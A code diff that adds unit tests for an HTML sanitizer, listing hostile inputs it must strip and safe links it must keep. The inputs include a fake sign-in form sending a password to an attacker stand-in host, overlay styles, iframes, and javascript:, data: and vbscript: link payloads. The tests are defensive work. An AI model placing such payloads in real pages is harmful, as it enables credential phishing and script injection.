@@ -26,6 +26,36 @@ describe('zm-html', () => {
     expect(sanitizeHtml(html)).toBe(out);
   });
 
+  it.each([
+    ['a fake sign-in form', '<form action="https://evil.example/steal"><input name="password" type="password"><button>Sign in</button></form>Text', 'Sign inText'],
+    ['form controls outside a form', 'a<textarea>t</textarea><select><option>o</option></select><label>l</label>b', 'atolb'],
+    ['an inline style that covers the screen', '<div style="position:fixed;inset:0;z-index:9999">over</div>', '<div>over</div>'],
+    ['a style sheet', '<style>body{display:none}</style>ok', 'ok'],
+    ['an embedded page', 'x<iframe src="https://evil.example"></iframe>y', 'xy'],
+    ['an object and an embed', 'x<object data="https://evil.example/a.swf"></object><embed src="https://evil.example/b">y', 'xy'],
+    ['a data address on a link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
+    ['a vbscript address', '<a href="vbscript:msgbox(1)">x</a>', '<a>x</a>'],
+    ['a scheme hidden by spacing and case', '<a href=" JaVaScRiPt:alert(1)">x</a>', '<a>x</a>'],
+    ['another app scheme', '<a href="intent://scan#Intent;end">x</a>', '<a>x</a>'],
+    ['an ftp link', '<a href="ftp://files.example/x">x</a>', '<a>x</a>'],
+    ['a button-styled link', '<a href="https://e.example" style="display:block">x</a>', '<a href="https://e.example">x</a>'],
+    // The words of a removed element stay as plain text; the element itself goes.
+  ])('removes %s', (_name, html, out) => {
+    expect(sanitizeHtml(html)).toBe(out);
+  });
+
+  it.each([
+    ['a web link', '<a href="https://example.org/p?a=1">x</a>'],
+    ['a plain http link', '<a href="http://example.org/p">x</a>'],
+    ['a mail link', '<a href="mailto:team@example.org">x</a>'],
+    ['a phone link', '<a href="tel:+491234">x</a>'],
+    ['a relative picture link', '<a href="/pictures/12-wrist-x-ray">x</a>'],
+    ['an in-app address', '<a href="#/app/picture/search">x</a>'],
+    ['formatting', '<p><b>bold</b> <i>it</i><br>line</p>'],
+  ])('keeps %s', (_name, html) => {
+    expect(sanitizeHtml(html)).toBe(html);
+  });
+
   it('places sanitized markup and follows changes', async () => {
     const text = ref('a<br />b');
     const wrapper = mount(defineComponent(() => () => withDirectives(h('p'), [[vZmHtml, text.value]])));
